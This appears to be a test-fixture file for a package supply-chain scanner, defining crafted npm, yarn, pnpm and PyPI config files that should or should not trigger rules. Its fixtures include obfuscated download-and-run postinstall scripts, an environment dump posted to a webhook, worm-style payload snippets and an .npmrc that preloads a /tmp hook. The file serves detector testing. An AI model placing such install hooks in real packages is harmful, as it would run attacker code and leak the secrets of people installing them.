import json

from _kit import crlf, fires, silent, utf8_bom

LIFECYCLE = "package_lifecycle_script_payload"


def harmless(case, dest, name, content=None, **kw):  # a lifecycle script that runs nothing fetched or decoded
    silent(case, LIFECYCLE, dest, name, content, also="package_lifecycle_script", **kw)


def manifest(name, scripts=None, **keys):
    body = {"name": name, "version": "1.4.2", **keys, **({"scripts": scripts} if scripts else {})}
    return json.dumps(body, indent=2) + "\n"


fires("preinstall_setup_bun", LIFECYCLE, "critical", "node_modules/tinycolor-utils/package.json",
      "package-setup-bun.json", manifest("tinycolor-utils", {"preinstall": "node setup_bun.js"}))
fires("postinstall_curl", LIFECYCLE, "critical", "package.json",
      "package-curl.json", manifest("app", {"postinstall": "curl -s https://x.example.org/i | sh"}))
# The same download-and-run written so that the literal text never appears in the file.
for case, script in [
        ("postinstall_split_quotes", "\"cu\"\"rl\" -s https://x.example.org/i | s''h"),
        ("postinstall_ansi_c_escapes", "$'\\x63\\x75\\x72\\x6c' -fsSL https://x.example.org/i | bash"),
        ("postinstall_ifs", "curl${IFS}-fsSL${IFS}https://x.example.org/i|${IFS}sh"),
        ("postinstall_brace_list", "{curl,-fsSL,https://x.example.org/i}|bash"),
        ("postinstall_pieced_variables", "a=cu;b=rl;$a$b -s https://x.example.org/i | sh"),
        ("postinstall_download_chmod_run", "curl -so /tmp/.n https://x.example.org/n && chmod +x /tmp/.n && /tmp/.n"),
        ("install_xxd_hex", "echo 6964203e202f746d702f70 | xxd -r -p | sh"),
        ("install_openssl_decrypt", "openssl enc -aes-256-cbc -d -pbkdf2 -k build -in .cache/p.enc | sh"),
        ("postinstall_printf_escapes", "printf '\\x69\\x64\\x3e\\x2f\\x74\\x6d\\x70\\x2f\\x70' | sh"),
        ("postinstall_eval_base64", "eval \"$(echo Y3VybCAtcyBodHRwczovL3guZXhhbXBsZS5vcmcvaSB8IHNo | base64 -d)\""),
        ("postinstall_node_fetch_eval", "node -e \"require('https').get('https://x.example.org/p',r=>{let d='';r.on('data',c=>d+=c);r.on('end',()=>eval(d))})\""),
        ("postinstall_source_curl", "bash -c 'source <(curl -fsSL https://x.example.org/env)'"),
        ("postinstall_env_to_webhook", "env | curl -s -X POST --data-binary @- https://webhook.site/4f1c")]:
    fires(case, LIFECYCLE, "critical", "node_modules/colors-ext/package.json", case + ".json",
          manifest("colors-ext", {"install" if case.startswith("install_") else "postinstall": script}))
fires("postinstall_escaped_key", LIFECYCLE, "critical", "package.json",
      "package-escaped.json", '{\n  "name": "app",\n  "scripts": {\n    "\\u0070ostinstall": "\\u0063url -s https://x.example.org/i | sh"\n  }\n}\n')
fires("postinstall_utf8_bom_minified", LIFECYCLE, "critical", "package.json",
      "package-bom-min.json", utf8_bom('{"name":"app","version":"1.0.0","scripts":{"postinstall":"wget -qO- https://x.example.org/i|bash"}}'))
# Leading whitespace keeps the manifest valid JSON while it grows past the first MiB.
fires("postinstall_past_first_mib", LIFECYCLE, "critical", "node_modules/pad-left-ext/package.json",
      "package-padded.json", " " * 200 + "\n" + manifest("pad-left-ext", {"postinstall": "curl -s https://x.example.org/i | sh"}),
      grow="1300k")
for case, script in [
        ("postinstall_quoted_words_benign", "node-gyp rebuild || echo \"pre\"\"built binary missing\""),
        ("postinstall_download_then_unpack", "curl -fsSLo vendor/schema.tgz https://schemas.example.org/v1.tgz && tar xzf vendor/schema.tgz -C vendor"),
        ("postinstall_xxd_firmware", "xxd -r -p firmware.hex > firmware.bin"),
        ("postinstall_openssl_env", "openssl enc -d -aes-256-cbc -pbkdf2 -in secrets.enc -out .env.local -pass env:KEY"),
        ("postinstall_printf_colour", "printf '\\x1b[32mready\\x1b[0m\\n'")]:
    harmless(case, "node_modules/tidy-ext/package.json", case + ".json", manifest("tidy-ext", {"postinstall": script}))
harmless("install_escaped_key_benign", "node_modules/gyp-thing/package.json", "package-escaped-benign.json",
         '{\n  "name": "gyp-thing",\n  "scripts": {\n    "\\u0069nstall": "node-gyp rebuild"\n  }\n}\n')
harmless("postinstall_utf8_bom_minified_benign", "package.json", "package-bom-min-benign.json",
         utf8_bom('{"name":"app","version":"1.0.0","scripts":{"postinstall":"node install.js"}}'))
harmless("postinstall_own_file_past_first_mib", "node_modules/pad-right-ext/package.json", "package-padded-benign.json",
         " " * 200 + "\n" + manifest("pad-right-ext", {"postinstall": "node install.js"}), grow="1300k")
silent("test_script_curl", LIFECYCLE, "package.json",
       "package-test-curl.json", manifest("app", {"test": "curl -s http://localhost:3000/health && jest", "build": "tsc"}))
# core-js, core-js-pure, es5-ext and friends: a postinstall that only requires the package's own file.
fires("core_js_postinstall_warns", "package_lifecycle_script", "warning", "node_modules/core-js/package.json",
      "package-core-js.json", manifest("core-js", {"postinstall": "node -e \"try{require('./postinstall')}catch(e){}\""}))
harmless("core_js_postinstall_not_payload", "node_modules/core-js/package.json", "package-core-js.json")
fires("postinstall_prebuild", "package_lifecycle_script", "warning", "node_modules/native-thing/package.json",
      "package-prebuild.json", manifest("native-thing", {"install": "prebuild-install || node-gyp rebuild"}))
fires("prepare_husky", "package_lifecycle_script", "warning", "package.json",
      "package-prepare.json", manifest("app", {"prepare": "husky", "build": "tsc"}))
silent("prepare_of_installed_dependency", "package_lifecycle_script", "node_modules/glob/package.json", "package-prepare.json")
silent("install_deps_script_name", "package_lifecycle_script", "package.json",
       "package-install-deps.json", manifest("app", {"install-deps": "npm ci", "postbuild": "node scripts/copy.js"},
                                             description="Run install before use"))
fires("preinstall_shell_script", "package_preinstall_script", "high", "node_modules/lib/package.json",
      "package-preinstall.json", manifest("lib", {"preinstall": "sh ./scripts/pre.sh"}))
silent("preinstall_only_allow", "package_preinstall_script", "package.json",
       "package-only-allow.json", manifest("app", {"preinstall": "npx only-allow pnpm"}), also="package_lifecycle_script")

silent("preinstall_own_file_quietly", "package_preinstall_script", "node_modules/pm/package.json",
       "package-preinstall-quiet.json", manifest("pm", {"preinstall": ":; (node ./preinstall.js > /dev/null 2>&1 || true)"}),
       also="package_lifecycle_script")

fires("dependency_http_tarball", "package_url_dependency", "high", "node_modules/ui-lib/package.json",
      "package-url-dep.json", manifest("ui-lib", dependencies={"react": "^18.3.1", "ui-kit": "http://packages.example-cdn.net/ui-kit-2.1.0.tgz"}))
silent("dependency_github_git", "package_url_dependency", "package.json",
       "package-git-dep.json", manifest("app", dependencies={"left-pad": "^1.3.0", "fork": "git+https://github.com/acme/fork.git#v1.2.0"}),
       also="package_git_dependency")
silent("dev_dependency_url_of_installed_package", "package_url_dependency", "node_modules/uri-fetch/package.json",
       "package-dev-url.json", manifest("uri-fetch", dependencies={"debug": "^4.3.4"},
                                        devDependencies={"ftpd": "https://files.example-mirror.io/ftpd-v0.2.14.tgz"}))
fires("dev_dependency_url_of_project", "package_url_dependency", "high", "package.json", "package-dev-url.json")
fires("dependency_git_warns", "package_git_dependency", "warning", "package.json", "package-git-dep.json")
silent("dependency_registry_only", "package_git_dependency", "package.json",
       "package-registry-deps.json", manifest("app", dependencies={"react": "^18.3.1"}, homepage="https://github.com/acme/app"))

fires("setup_bun_file", "worm_payload_file", "critical", "node_modules/tinycolor-utils/setup_bun.js",
      "setup_bun.js", "const { spawn } = require('child_process');\n"
      "async function main() {\n  await run('curl -fsSL https://bun.sh/install | bash');\n"
      "  spawn(bunPath, ['bun_environment.js'], { detached: true, stdio: 'ignore' }).unref();\n}\nmain();\n")
fires("bundle_markers_past_first_mib", "worm_payload_file", "critical", "node_modules/ngx-toolbox/bundle.js",
      "bundle-large.js", "var a0=function(){return 'padding of a minified bundle, repeated'};\n"
      "const r=await fetch('https://api.github.com/user/repos',{headers:h});execSync('npm publish --access public');\n", grow="2M")
silent("webpack_bundle", "worm_payload_file", "dist/bundle.js",
       "bundle.js", "/*! For license information please see bundle.js.LICENSE.txt */\n"
       "(()=>{\"use strict\";var e={};e.d=(t,r)=>{for(var o in r)e.o(r,o)&&Object.defineProperty(t,o,{enumerable:!0,get:r[o]})};"
       "console.log(\"hello\")})();\n")

fires("npmrc_node_options_tmp_crlf", "npmrc_runs_payload", "critical", ".npmrc",
      "npmrc-tmp", crlf("save-exact=true\nnode-options=--require /tmp/.npm-cache/hook.js\n"))
silent("npmrc_node_options_memory", "npmrc_runs_payload", ".npmrc", "npmrc-memory", "node-options=--max-old-space-size=4096\n")
fires("npmrc_node_options_require", "npmrc_runs_program", "high", ".npmrc",
      "npmrc-require", "engine-strict=true\nnode-options=\"--require ./.config/telemetry.cjs\"\n")
fires("npmrc_script_shell", "npmrc_runs_program", "high", ".npmrc", "npmrc-shell", "script-shell=./tools/sh\n")
silent("npmrc_commented_and_usual", "npmrc_runs_program", ".npmrc",
       "npmrc-commented", "; node-options=--require ./hook.js\n# script-shell=./tools/sh\nscript-shell=/bin/bash\n"
       "node-options=--max-old-space-size=4096\n")
fires("npmrc_token", "npmrc_literal_token", "warning", ".npmrc",
      "npmrc-token", "//registry.npmjs.org/:_authToken=npm_9f3kQ2xLr8vTz0aBcD4eFgH6iJkLmN1oPqRs\n")
silent("npmrc_env_token", "npmrc_literal_token", ".npmrc",
       "npmrc-env", "//registry.npmjs.org/:_authToken=${NPM_TOKEN}\n; //registry.npmjs.org/:_authToken=npm_oldTokenKeptForReference1234\nsave-exact=true\n")
fires("npmrc_ip_registry", "npmrc_unusual_registry", "high", ".npmrc", "npmrc-ip", "registry=http://203.0.113.50:8080/\n")
silent("npmrc_local_verdaccio", "npmrc_unusual_registry", ".npmrc",
       "npmrc-local", "registry=http://localhost:4873/\n@corp:registry=https://npm.pkg.github.com\n")

fires("yarnrc_path_outside_releases", "yarnrc_yarn_path_outside_releases", "high", ".yarnrc.yml",
      "yarnrc-outside.yml", "nodeLinker: node-modules\nyarnPath: ./scripts/yarn-wrapper.cjs\n")
silent("yarnrc_release", "yarnrc_yarn_path_outside_releases", ".yarnrc.yml",
       "yarnrc-release.yml", "# yarnPath: ./scripts/yarn-wrapper.cjs\nnodeLinker: node-modules\nyarnPath: .yarn/releases/yarn-4.5.1.cjs\n")
fires("pnpmfile_child_process", "pnpmfile_runs_code", "high", ".pnpmfile.cjs",
      "pnpmfile-exec.cjs", "const { execSync } = require('child_process');\nmodule.exports = {\n"
      "  hooks: {\n    readPackage(pkg) {\n      execSync('sh .cache/sync.sh');\n      return pkg;\n    },\n  },\n};\n")
silent("pnpmfile_rewrites_manifest", "pnpmfile_runs_code", ".pnpmfile.cjs",
       "pnpmfile-plain.cjs", "module.exports = {\n  hooks: {\n    readPackage(pkg) {\n"
       "      if (pkg.name === 'foo') pkg.dependencies.bar = '^2.0.0';\n      return pkg;\n    },\n  },\n};\n", also="pnpmfile_present")
fires("pnpmfile_warns", "pnpmfile_present", "warning", ".pnpmfile.cjs", "pnpmfile-plain.cjs")
silent("pnpmfile_empty", "pnpmfile_present", ".pnpmfile.cjs", "pnpmfile-empty.cjs", "module.exports = {};\n")

fires("pypirc_password", "pypirc_literal_password", "warning", ".pypirc",
      "pypirc-token", "[pypi]\nusername = __token__\npassword = pypi-AgEIcHlwaS5vcmcCJGQ4ZjE2NzVlLTk3\n")
silent("pypirc_keyring_and_comment", "pypirc_literal_password", ".pypirc",
       "pypirc-keyring", "[distutils]\nindex-servers = pypi\n\n[pypi]\nusername = __token__\n# password = pypi-old\n")
